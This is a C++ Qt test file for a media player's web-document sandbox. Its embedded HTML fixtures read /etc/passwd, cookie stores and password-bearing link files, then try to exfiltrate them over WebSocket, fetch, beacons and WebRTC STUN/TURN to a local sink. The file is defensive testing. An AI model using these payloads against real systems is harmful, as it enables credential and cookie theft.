// The real player showing local HTML documents and web pages, seen from a local web site, its
// screen and its day log: a document shows itself and the picture beside it and reaches nothing else
// (no other file, no network, WebSocket included); run as root without being told how to start the
// web engine, the player keeps walking; a page's start line is written when the page shows; page
// processes killed at any moment leave the player walking; a document reads no secret beside it.
#include "JovConfig.h"
#include "PlayerProcess.h"
#include "PlayerWalk.h"
#include "PlayerWebSite.h"
#include "TestSupport.h"

#include <QDir>
#include <QDirIterator>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QGuiApplication>
#include <QImage>
#include <QPixmap>
#include <QProcess>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QScreen>
#include <QTcpServer>
#include <QTcpSocket>
#include <QNetworkDatagram>
#include <QUdpSocket>
#include <QUrl>
#include <QtTest>

#include <signal.h>
#include <unistd.h>

using namespace Pyra;
using namespace PlayerProcess;
using namespace PlayerWalk;

namespace {

// A document that reads what it can of the machine with synchronous requests to file addresses (the
// other link file, the data folder's web profiles and their cookies, the settings, /etc/passwd) and
// to names beside it (the link file, another document), sends whatever it found (or "nothing") to
// the site by every means it has, and shows, left, the picture beside it over a blue page; anything
// it read turns the whole page red.
QByteArray attackDocument(const QString &contentFolder, const QString &dataFolder, quint16 port)
{
    QByteArray page = R"HTML(<!DOCTYPE html><html><head><script>
const found = [];
function read(address) {
  try {
    const x = new XMLHttpRequest();
    x.open('GET', address, false);
    x.send();
    if (x.responseText.length > 0)
      found.push(address + ': ' + x.responseText.slice(0, 300));
    return x.responseText;
  } catch (e) { return ''; }
}
read('CONTENT/2-secret.url');
read('2-secret.url');
read('5-other.html');
read('DATA/AppConfig.db');
read('file:///etc/passwd');
const listing = read('DATA/WebProfiles/');
for (const match of listing.matchAll(/addRow\(\x22([^\x22]+)\x22/g))
  read('DATA/WebProfiles/' + match[1] + '/storage/Cookies');
const text = found.join('\n').slice(0, 1500) || 'nothing';
const site = 'http://127.0.0.1:PORT/leak/';
try { const ws = new WebSocket('ws://127.0.0.1:PORT/leak/ws'); ws.onopen = () => ws.send(text); } catch (e) {}
try { fetch(site + 'fetch?d=' + encodeURIComponent(text)).catch(() => {}); } catch (e) {}
try { new Image().src = site + 'image?d=' + encodeURIComponent(text); } catch (e) {}
try { navigator.sendBeacon(site + 'beacon', text); } catch (e) {}
try { new EventSource(site + 'events'); } catch (e) {}
window.addEventListener('DOMContentLoaded', () => {
  if (found.length)
    document.getElementById('found').style.display = 'block';
});
</script></head>
<body style="margin:0;background:#0000ff">
<img src="pic.png" style="position:fixed;left:0;top:0;width:50%;height:100%">
<iframe src="DATA/WebProfiles/" style="position:fixed;left:50%;top:0;width:1px;height:1px;border:0"></iframe>
<div id="found" style="display:none;position:fixed;left:0;top:0;width:100%;height:100%;background:#ff0000;z-index:9"></div>
</body></html>
)HTML";
    return page.replace("CONTENT", QUrl::fromLocalFile(contentFolder).toEncoded())
        .replace("DATA", QUrl::fromLocalFile(dataFolder).toEncoded())
        .replace("PORT", QByteArray::number(port));
}

// What the window shows on its left and right halves: "green"/"blue"/"red"/"other".
QPair<QString, QString> halves()
{
    const QImage shot = QGuiApplication::primaryScreen()
                            ->grabWindow(0, WindowRect.x(), WindowRect.y(), WindowRect.width(), WindowRect.height())
                            .toImage();
    const auto name = [&shot](const QList<QPoint> &points) {
        QString label;
        for (const QPoint &p : points) {
            const QColor c(shot.pixel(p));
            const QString one = c.green() > 200 && c.red() < 60 && c.blue() < 60 ? QStringLiteral("green")
                : c.blue() > 200 && c.red() < 60 && c.green() < 60             ? QStringLiteral("blue")
                : c.red() > 200 && c.green() < 60 && c.blue() < 60              ? QStringLiteral("red")
                                                                                 : QStringLiteral("other");
            if (!label.isEmpty() && label != one)
                return QStringLiteral("other");
            label = one;
        }
        return label;
    };
    return { name({ { 10, 60 }, { 40, 120 }, { 100, 180 } }), name({ { 220, 60 }, { 280, 120 }, { 310, 180 } }) };
}

// Start lines of the file (a web item's line goes on with its address after the path).
int startLines(const QString &name)
{
    static const QRegularExpression path(QStringLiteral("Path: (.*?)(; Url: .*)?$"));
    int count = 0;
    for (const QString &line : logLines(mainLog())) {
        if (line.contains(QLatin1String("[Content Start]")) && QFileInfo(path.match(line).captured(1)).fileName() == name)
            ++count;
    }
    return count;
}

// A document in a folder of secrets: it reads what it can of the files beside it with synchronous
// requests, then tries to reach the sink (TCP port) and the UDP port by every means a page has,
// WebRTC with STUN and TURN included, from itself and from frames it makes (blank, srcdoc, data,
// blob). It shows the picture beside it on the left and blue on the right, and the whole page red
// when it read anything.
QByteArray secretsDocument(const QStringList &names, quint16 tcpPort, quint16 udpPort)
{
    QByteArray page = R"HTML(<!DOCTYPE html><html><head><script>
const found = [];
for (const name of NAMES) {
  try {
    const x = new XMLHttpRequest();
    x.open('GET', name, false);
    x.send();
    if (x.status === 200 && x.responseText.length > 0)
      found.push(name + ': ' + x.responseText.slice(0, 200));
  } catch (e) {}
}
const text = found.join('\n').slice(0, 200) || 'nothing';
const sink = 'http://127.0.0.1:TCPPORT/leak/';
try { const ws = new WebSocket('ws://127.0.0.1:TCPPORT/leak/ws'); ws.onopen = () => ws.send(text); } catch (e) {}
try { fetch(sink + 'fetch?d=' + encodeURIComponent(text)).catch(() => {}); } catch (e) {}
try { new Image().src = sink + 'image?d=' + encodeURIComponent(text); } catch (e) {}
try { navigator.sendBeacon(sink + 'beacon', text); } catch (e) {}
function rtc(w, text) {
  window.keep = window.keep || [];
  try {
    const PC = w.RTCPeerConnection || w.webkitRTCPeerConnection;
    const pc = new PC({ iceServers: [{ urls: 'stun:127.0.0.1:UDPPORT' },
      { urls: 'turn:127.0.0.1:TCPPORT?transport=tcp', username: 'u', credential: text.slice(0, 50) }] });
    pc.createDataChannel(text);
    pc.createOffer().then(o => pc.setLocalDescription(o)).catch(() => {});
    window.keep.push(pc);
  } catch (e) {}
}
rtc(window, text);
const framed = '<script>(' + rtc.toString() + ')(window, ' + JSON.stringify(text) + ');<\/script>';
const blank = document.createElement('iframe');
document.documentElement.appendChild(blank);
rtc(blank.contentWindow, text);
const srcdoc = document.createElement('iframe');
srcdoc.srcdoc = framed;
document.documentElement.appendChild(srcdoc);
const data = document.createElement('iframe');
data.src = 'data:text/html,' + encodeURIComponent(framed);
document.documentElement.appendChild(data);
const blob = document.createElement('iframe');
blob.src = URL.createObjectURL(new Blob([framed], { type: 'text/html' }));
document.documentElement.appendChild(blob);
window.addEventListener('DOMContentLoaded', () => {
  if (found.length)
    document.getElementById('found').style.display = 'block';
});
</script></head>
<body style="margin:0;background:#ffffff">
<img src="pic.png" style="position:fixed;left:0;top:0;width:50%;height:100%">
<div style="position:fixed;left:50%;top:0;width:50%;height:100%;background:#0000ff"></div>
<div id="found" style="display:none;position:fixed;left:0;top:0;width:100%;height:100%;background:#ff0000;z-index:9"></div>
</body></html>
)HTML";
    QByteArray list = "[";
    for (const QString &name : names)
        list += "'" + name.toUtf8() + "',";
    list += "]";
    return page.replace("NAMES", list).replace("TCPPORT", QByteArray::number(tcpPort)).replace("UDPPORT", QByteArray::number(udpPort));
}

// The web engine's page processes below the process: those whose command says so, and the children
// of its page zygote (the one without "--no-zygote-sandbox"), which keep the zygote's command.
QList<qint64> renderProcesses(qint64 ancestor)
{
    const auto parentOf = [](qint64 pid) {
        QFile stat(QStringLiteral("/proc/%1/stat").arg(pid));
        if (!stat.open(QIODevice::ReadOnly))
            return qint64(0);
        const QByteArray line = stat.readAll();
        // the fields after the command's closing parenthesis: state, parent
        return line.mid(line.lastIndexOf(')') + 2).split(' ').value(1).toLongLong();
    };
    const auto commandOf = [](qint64 pid) {
        QFile command(QStringLiteral("/proc/%1/cmdline").arg(pid));
        return command.open(QIODevice::ReadOnly) ? command.readAll() : QByteArray();
    };
    const auto pageZygote = [](const QByteArray &command) {
        return command.contains("--type=zygote") && !command.contains("--no-zygote-sandbox");
    };
    QList<qint64> found;
    for (const QString &entry : QDir(QStringLiteral("/proc")).entryList(QDir::Dirs | QDir::NoDotAndDotDot)) {
        bool number = false;
        const qint64 pid = entry.toLongLong(&number);
        const QByteArray command = number ? commandOf(pid) : QByteArray();
        if (!command.contains("QtWebEngineProcess"))
            continue;
        const qint64 parent = parentOf(pid);
        if (!command.contains("--type=renderer") && !(pageZygote(command) && pageZygote(commandOf(parent))))
            continue;
        for (qint64 up = parent; up > 1; up = parentOf(up)) {
            if (up == ancestor) {
                found << pid;
                break;
            }
        }
    }
    return found;
}

// Start lines of every file.
int allStartLines()
{
    return int(contentStartPaths(mainLog()).size());
}

QProcessEnvironment withoutSandboxSwitch()
{
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.remove(QStringLiteral("QTWEBENGINE_DISABLE_SANDBOX"));
    environment.remove(QStringLiteral("QTWEBENGINE_CHROMIUM_FLAGS"));
    return environment;
}

} // namespace

class TestPlayerWebDocs : public QObject
{
    Q_OBJECT

private:
    QTemporaryDir m_dir;
    QList<QProcess *> m_players;

    ContentFolder m_content { m_dir };

    QString contentFolder() const { return m_content.path(); }
    QString content(const QString &name) const { return m_content.path(name); }

private slots:
    void init()
    {
        QVERIFY(m_content.renew());
        QDir(dataFolder()).removeRecursively();
    }

    void cleanup()
    {
        showLogIfFailed();
        endPlayers(m_players, QDir(m_dir.path()));
    }

    // The document of the attack above, beside a link file holding a password, one that saves
    // cookies, another document and a page of the site that tries file addresses itself; run twice
    // (the second time the saved cookies exist). The document shows the picture beside it, reads
    // nothing, and the site hears nothing from it; the site's page reads no file either.
    void documentReachesNothingElse()
    {
        PlayerWebSite site;
        QVERIFY(site.listen(QHostAddress::LocalHost));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("1-doc.html")),
                                       attackDocument(contentFolder(), dataFolder(), site.serverPort())));
        // the picture beside it plays as an item too, all green; the document shows it on the left only
        QVERIFY(writePicture(content(QStringLiteral("pic.png")), QColor(0, 255, 0)));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("2-secret.url")),
            "[InternetShortcut]\nURL=" + site.url(QStringLiteral("page"), QStringLiteral("secret")).toUtf8()
                + "\n[Lumo]\nLoginUser=alice\nLoginPassword=TopSecret123\n"));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("3-keep.url")),
            "[InternetShortcut]\nURL=" + site.url(QStringLiteral("acct"), QStringLiteral("keep")).toUtf8()
                + "\n[Lumo]\nSavingCookies=true\n"));
        // a page of the site that tries file addresses itself and reports how many it read
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("4-probe.url")),
            "[InternetShortcut]\nURL=" + site.url(QStringLiteral("probe"), QStringLiteral("p")).toUtf8() + "\n"));
        // an HTML file that is a link file, with a password of its own
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("5-other.html")),
            "URL=" + site.url(QStringLiteral("page"), QStringLiteral("other")).toUtf8()
                + "\n\n[Lumo]\nLoginUser=bob\nLoginPassword=TopSecret123\n"));

        for (int run = 0; run < 2; ++run) {
            const int before = int(site.requests.size());
            Player player;
            QVERIFY(player.start(contentFolder(), 2000));
            // the document on screen: the picture on the left, its blue page on the right
            bool shown = false;
            QStringList seen;
            QVERIFY(QTest::qWaitFor([&] {
                const auto [left, right] = halves();
                if (left == QLatin1String("red") && right == QLatin1String("red"))
                    seen << QStringLiteral("red");
                shown = shown || (left == QLatin1String("green") && right == QLatin1String("blue"));
                return !seen.isEmpty() || !site.of(QStringLiteral("leak")).isEmpty()
                    || (shown && !site.of(QStringLiteral("report"), QStringLiteral("keep"), before).isEmpty()
                        && !site.of(QStringLiteral("report"), QStringLiteral("p"), before).isEmpty());
            }, 90000));
            QVERIFY(player.quit());
            QVERIFY2(seen.isEmpty(), "the document read a file");
            if (!site.of(QStringLiteral("leak")).isEmpty())
                break;
        }
        QStringList heard;
        for (const PlayerWebSite::Request &request : std::as_const(site.requests)) {
            if (request.kind == QLatin1String("leak") || request.upgrade || request.head.contains("TopSecret123"))
                heard << QString::fromUtf8(request.head.left(300));
        }
        QVERIFY2(heard.isEmpty(), qPrintable(heard.join(QLatin1Char('\n'))));
        // the second run found saved cookies on disk to read
        QStringList cookieFiles;
        QDirIterator files(dataFolder() + QStringLiteral("/WebProfiles"), { QStringLiteral("Cookies") }, QDir::Files,
                           QDirIterator::Subdirectories);
        while (files.hasNext())
            cookieFiles << files.next();
        QVERIFY2(!cookieFiles.isEmpty(), "no saved cookies");

        // the site's own page read no file address
        for (const PlayerWebSite::Request &report : site.of(QStringLiteral("report"), QStringLiteral("p")))
            QCOMPARE(report.query.queryItemValue(QStringLiteral("read")), QStringLiteral("0"));
    }

    // Run as root without QTWEBENGINE_DISABLE_SANDBOX, with a picture, a document and a link file:
    // the player says once that it runs the engine without its sandbox, is alive after 40 s, the
    // picture keeps starting and the pages show.
    void rootWithoutSandboxSwitch()
    {
        if (::geteuid() != 0)
            QSKIP("runs the player as root, as small signs and CI do: run this test as root");
        PlayerWebSite site;
        QVERIFY(site.listen(QHostAddress::LocalHost));
        QVERIFY(writePicture(content(QStringLiteral("a.png")), Qt::red));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("b.html")),
                                       "<html><body style='background:#0000ff'>b</body></html>"));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("c.url")),
            "[InternetShortcut]\nURL=" + site.url(QStringLiteral("page"), QStringLiteral("c")).toUtf8() + "\n"));
        QVERIFY(writeSettings(contentFolder(), 2000));

        auto *player = new QProcess;
        m_players << player;
        player->setProcessEnvironment(withoutSandboxSwitch());
        player->setStandardErrorFile(m_dir.filePath(QStringLiteral("player0.txt")));
        player->setStandardOutputFile(QProcess::nullDevice());
        player->start(QStringLiteral(VISTRELA_PROGRAM), { QStringLiteral("--withoutSplashScreen") });
        QVERIFY(waitForServer(JovConfig::CONFIG_ID_MAIN, 30000));
        QElapsedTimer clock;
        clock.start();
        QList<qint64> pictureStarts;
        int lastCount = 0;
        while (clock.elapsed() < 40000 && player->state() == QProcess::Running) {
            QTest::qWait(500);
            const int count = starts(QStringLiteral("a.png"));
            if (count > lastCount)
                pictureStarts << clock.elapsed();
            lastCount = count;
        }
        QVERIFY2(player->state() == QProcess::Running,
                 qPrintable(QStringLiteral("the player ended after %1 ms with code %2").arg(clock.elapsed()).arg(player->exitCode())));
        QVERIFY2(pictureStarts.size() >= 3 && pictureStarts.last() > 20000,
                 qPrintable(QStringLiteral("the picture started %1 times").arg(lastCount)));
        QVERIFY(startLines(QStringLiteral("b.html")) > 0);
        QVERIFY(startLines(QStringLiteral("c.url")) > 0);
        QVERIFY(!site.of(QStringLiteral("report"), QStringLiteral("c")).isEmpty());
        QCOMPARE(linesNaming(logLines(mainLog()), QStringLiteral("without the web engine's sandbox")), 1);
        QVERIFY(quitPlayer(player));
    }

    // A page that draws at once and never finishes loading gets its start line when shown; so does one
    // whose site never answers, which shows the background; the walk goes on past both.
    void startLineWhenThePageShows()
    {
        PlayerWebSite site;
        QVERIFY(site.listen(QHostAddress::LocalHost));
        QVERIFY(writePicture(content(QStringLiteral("a.png")), Qt::red));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("b-endless.url")),
            "[InternetShortcut]\nURL=" + site.url(QStringLiteral("endless"), QStringLiteral("b")).toUtf8() + "\n"));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("c-silent.url")),
            "[InternetShortcut]\nURL=" + site.url(QStringLiteral("silent"), QStringLiteral("c")).toUtf8() + "\n"));
        Player player;
        QVERIFY(player.start(contentFolder(), 2000));
        QVERIFY(QTest::qWaitFor([] { return starts(QStringLiteral("a.png")) >= 3; }, 120000));
        QVERIFY(player.quit());
        qInfo("start lines: picture %d, endless page %d, silent page %d", startLines(QStringLiteral("a.png")),
              startLines(QStringLiteral("b-endless.url")), startLines(QStringLiteral("c-silent.url")));
        QVERIFY(!site.of(QStringLiteral("silent")).isEmpty());
        QVERIFY(startLines(QStringLiteral("b-endless.url")) >= 2);
        QVERIFY(startLines(QStringLiteral("c-silent.url")) >= 2);
    }

    // Four pages, one of them still loading for 30 s, one a document; the page processes killed 20
    // times at random moments (a page loading, prepared, on screen): the player lives on, and so does
    // the walk.
    void renderProcessesKilled()
    {
        PlayerWebSite site;
        QVERIFY(site.listen(QHostAddress::LocalHost));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("1-slow.url")),
            "[InternetShortcut]\nURL=" + site.url(QStringLiteral("slow"), QStringLiteral("s")).toUtf8() + "\n"));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("2-blue.url")),
            "[InternetShortcut]\nURL=" + site.url(QStringLiteral("page"), QStringLiteral("b")).toUtf8() + "\n"));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("3-green.url")),
            "[InternetShortcut]\nURL=" + site.url(QStringLiteral("page"), QStringLiteral("g")).toUtf8() + "\n"));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("4-doc.html")),
                                       "<html><body style='background:#00ff00'>doc</body></html>"));
        Player player;
        QVERIFY(player.start(contentFolder(), 3000));
        QVERIFY(QTest::qWaitFor([] { return allStartLines() >= 1; }, 60000));
        const quint32 seed = QRandomGenerator::global()->generate();
        qInfo("random moments from seed %u", seed);
        QRandomGenerator random(seed);
        for (int kill = 0; kill < 20; ++kill) {
            // a page process to kill, then a moment of the walk
            QVERIFY2(QTest::qWaitFor([&] { return !renderProcesses(player.processId()).isEmpty() || player.processId() == 0; }, 60000),
                     qPrintable(QStringLiteral("no page process before kill %1").arg(kill + 1)));
            QTest::qWait(int(random.bounded(200, 3500)));
            const QList<qint64> pages = renderProcesses(player.processId());
            for (const qint64 pid : pages)
                ::kill(pid_t(pid), SIGKILL);
            QVERIFY2(player.processId() != 0, qPrintable(QStringLiteral("the player ended before kill %1").arg(kill + 1)));
        }
        // the walk goes on: every item starts again
        const int before = allStartLines();
        QVERIFY2(QTest::qWaitFor([&] { return player.processId() == 0 || allStartLines() >= before + 6; }, 120000),
                 qPrintable(QStringLiteral("%1 start lines after the kills").arg(allStartLines() - before)));
        QVERIFY2(player.processId() != 0, "the player ended after the kills");
        QVERIFY(player.quit());
    }

    // A document beside link files written as HTML (an empty line, spaces round "="), a link file's
    // login script, hidden files, a hard link to a link file and one to a file outside: it reads none
    // of them, reaches neither the TCP nor the UDP port by any means (WebRTC with STUN and TURN
    // included), and still shows the picture it names.
    void documentReadsNoSecrets()
    {
        PlayerWebSite site;
        QVERIFY(site.listen(QHostAddress::LocalHost));
        QTcpServer sink;
        QVERIFY(sink.listen(QHostAddress::LocalHost));
        int connections = 0;
        connect(&sink, &QTcpServer::newConnection, &sink, [&] {
            while (QTcpSocket *socket = sink.nextPendingConnection()) {
                ++connections;
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
        QUdpSocket udp;
        QVERIFY(udp.bind(QHostAddress::LocalHost, 0));
        int datagrams = 0;
        connect(&udp, &QUdpSocket::readyRead, &udp, [&] {
            while (udp.hasPendingDatagrams()) {
                udp.receiveDatagram();
                ++datagrams;
            }
        });

        const QByteArray page = site.url(QStringLiteral("page"), QStringLiteral("x")).toUtf8();
        QVERIFY(writePicture(content(QStringLiteral("pic.png")), QColor(0, 255, 0)));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("c.html")),
            "[InternetShortcut]\n\nURL=" + page + "\n[Lumo]\nLoginUser=u1\nLoginPassword=PWC\n"));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("d.htm")),
            "[InternetShortcut]\nURL = " + page + "\n[Lumo]\nLoginPassword=PWD\n"));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("j.url")),
            "[InternetShortcut]\nURL=" + page + "\n[Lumo]\nRunScriptOnLoaded=login.js\n"));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("login.js")), "var password = 'PWJ'; true;\n"));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral(".hidden.txt")), "PWH\n"));
        QVERIFY(QDir().mkpath(content(QStringLiteral(".cfg"))));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral(".cfg/s.txt")), "PWS\n"));
        QVERIFY(::link(QFile::encodeName(content(QStringLiteral("c.html"))).constData(),
                       QFile::encodeName(content(QStringLiteral("k.txt"))).constData()) == 0);
        const QString outside = m_dir.filePath(QStringLiteral("outside.txt"));
        QVERIFY(TestSupport::writeFile(outside, "PWO\n"));
        QVERIFY(::link(QFile::encodeName(outside).constData(),
                       QFile::encodeName(content(QStringLiteral("o.txt"))).constData()) == 0);
        // a plain text beside it is the document's to read
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("notes.txt")), "notes\n"));
        QVERIFY(TestSupport::writeFile(content(QStringLiteral("a.html")),
            secretsDocument({ QStringLiteral("c.html"), QStringLiteral("d.htm"), QStringLiteral("j.url"),
                              QStringLiteral("login.js"), QStringLiteral(".hidden.txt"), QStringLiteral(".cfg/s.txt"),
                              QStringLiteral("k.txt"), QStringLiteral("o.txt") },
                            sink.serverPort(), udp.localPort())));

        Player player;
        QVERIFY(player.start(contentFolder(), 3000));
        bool red = false;
        QVERIFY(QTest::qWaitFor([&] {
            const auto [left, right] = halves();
            red = red || (left == QLatin1String("red") && right == QLatin1String("red"));
            return red || (left == QLatin1String("green") && right == QLatin1String("blue"));
        }, 120000));
        // what the page sent on its way has arrived by the time it is seen on the next item
        const int shown = startLines(QStringLiteral("a.html"));
        QVERIFY(QTest::qWaitFor([&] { return allStartLines() > shown + 1 || player.processId() == 0; }, 60000));
        QVERIFY(player.quit());
        QVERIFY2(!red, "the document read a secret");
        QVERIFY2(connections == 0 && datagrams == 0,
                 qPrintable(QStringLiteral("%1 connections and %2 datagrams reached the ports").arg(connections).arg(datagrams)));
        // the player itself played the HTML link files
        QVERIFY(!site.of(QStringLiteral("page"), QStringLiteral("x")).isEmpty());
    }
};

int main(int argc, char **argv)
{
    QGuiApplication app(argc, argv);
    TestPlayerWebDocs test;
    return PlayerWalk::exec(&test, argc, argv);
}
#include "tst_player_webdocs.moc"
